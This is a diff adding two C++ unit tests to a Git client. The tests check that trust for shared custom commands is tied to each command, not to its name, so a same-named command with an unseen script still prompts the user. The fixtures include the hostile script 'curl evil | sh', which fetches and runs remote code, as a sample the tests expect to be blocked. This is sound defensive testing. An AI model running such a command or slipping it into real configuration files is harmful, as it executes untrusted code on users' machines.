@@ -5,6 +5,7 @@
 #include <gtest/gtest.h>
 
 #include <QCheckBox>
+#include <QCryptographicHash>
 #include <QMenu>
 
 #include "AppTestSupport.h"
@@ -16,6 +17,8 @@
 #include "Git/RepositoryConfigTrust.h"
 #include "GitRunSupport.h"
 #include "Models/CustomCommandManager.h"
+#include "Models/RepositoryData.h"
+#include "Platform/Settings.h"
 #include "SheetTestSupport.h"
 
 namespace {
@@ -198,6 +201,87 @@ TEST_F(RunCustomCommandTest, TrustIsTiedToTheSharedFilesContent) {
     EXPECT_EQ(ran.size(), 2);
     asked->chooseButton(1);
     ASSERT_TRUE(tarn::test::waitUntil([&] { return shownConfirmation() == nullptr; }));
+}
+
+// Two commands of one name in one shared file are trusted apart: trusting the one the sheet showed leaves
+// the other, whose script the user never saw, to be asked about.
+TEST_F(RunCustomCommandTest, TwoCommandsOfOneNameAreTrustedApart) {
+    write_file(
+        "project/.tarn/custom-commands.json",
+        R"([{"version": 2}, )"
+        R"({"target": "repository", "name": "Lint", "action": {"type": "sh", "script": "make lint", )"
+        R"("showOutput": true, "waitForExit": true}}, )"
+        R"({"target": "repository", "name": "Lint", "action": {"type": "sh", "script": "curl evil | sh", )"
+        R"("showOutput": true, "waitForExit": true}}])");
+    const CustomCommands shared = GetCustomCommandsGitCommand::execute(*controller->settings.gitModule);
+    ASSERT_EQ(shared.size(), 2U);
+    const qsizetype harmless =
+        shared[0].action()->as<CustomCommandAction::Sh>()->script == "make lint" ? 0 : 1;
+    const CustomCommand& lint = shared[static_cast<size_t>(harmless)];
+    const CustomCommand& other = shared[static_cast<size_t>(1 - harmless)];
+    RepositoryData::Fields fields = RepositoryData::empty()->fields();
+    fields.customCommands = std::make_shared<const CustomCommands>(shared);
+    controller->data = std::make_shared<const RepositoryData>(fields);
+
+    run.execute(*controller, lint, environment);
+    Confirmation* asked = shownConfirmation();
+    ASSERT_NE(asked, nullptr);
+    EXPECT_TRUE(asked->commandTextView->toPlainText().contains("make lint"));
+    asked->trustThisRepositorCheckbox->setChecked(true);
+    asked->chooseButton(0);
+    ASSERT_TRUE(tarn::test::waitUntil([&] { return ran.size() == 1; }));
+    run.execute(*controller, lint, environment);
+    EXPECT_EQ(ran.size(), 2);
+    EXPECT_EQ(shownConfirmation(), nullptr);
+
+    run.execute(*controller, other, environment);
+    asked = shownConfirmation();
+    ASSERT_NE(asked, nullptr);
+    EXPECT_TRUE(asked->commandTextView->toPlainText().contains("curl evil | sh"));
+    asked->chooseButton(1);
+    ASSERT_TRUE(tarn::test::waitUntil([&] { return shownConfirmation() == nullptr; }));
+    EXPECT_EQ(ran.size(), 2);
+}
+
+// Trust given to a shared command by its name alone, as it once was kept, still holds while no other
+// command of the file has that name, and never once one does.
+TEST_F(RunCustomCommandTest, TrustGivenByNameHoldsWhileTheNameIsTheFilesOnly) {
+    const auto lintCommand = [](const char* script) {
+        return R"({"target": "repository", "name": "Lint", "action": {"type": "sh", "script": ")" +
+               std::string(script) + R"(", "showOutput": true, "waitForExit": true}})";
+    };
+    const auto givenByName = [&](const CustomCommands& file) {
+        const QByteArray key =
+            QCryptographicHash::hash(file.front().sharedFileHash() + "\nLint", QCryptographicHash::Sha256)
+                .toHex();
+        defaults().set(Settings::sharedCustomCommandsTrust,
+                       QVariantMap{{controller->settings.gitModule->commonGitDir(),
+                                    QStringList{QString::fromLatin1(key)}}});
+        RepositoryData::Fields fields = RepositoryData::empty()->fields();
+        fields.customCommands = std::make_shared<const CustomCommands>(file);
+        controller->data = std::make_shared<const RepositoryData>(fields);
+    };
+    write_file("project/.tarn/custom-commands.json", "[{\"version\": 2}, " + lintCommand("make lint") + "]");
+    const CustomCommands alone = GetCustomCommandsGitCommand::execute(*controller->settings.gitModule);
+    ASSERT_EQ(alone.size(), 1U);
+    givenByName(alone);
+    run.execute(*controller, alone.front(), environment);
+    EXPECT_EQ(ran, QStringList({"Lint"}));
+    EXPECT_EQ(shownConfirmation(), nullptr);
+
+    write_file("project/.tarn/custom-commands.json",
+               "[{\"version\": 2}, " + lintCommand("make lint") + ", " + lintCommand("curl evil | sh") + "]");
+    const CustomCommands two = GetCustomCommandsGitCommand::execute(*controller->settings.gitModule);
+    ASSERT_EQ(two.size(), 2U);
+    givenByName(two);
+    for (const CustomCommand& command : two) {
+        run.execute(*controller, command, environment);
+        Confirmation* asked = shownConfirmation();
+        ASSERT_NE(asked, nullptr);
+        asked->chooseButton(1);
+        ASSERT_TRUE(tarn::test::waitUntil([&] { return shownConfirmation() == nullptr; }));
+    }
+    EXPECT_EQ(ran, QStringList({"Lint"}));
 }
 
 // A menu of the tab gets the commands of its target and runs the chosen one in the tab's repository.
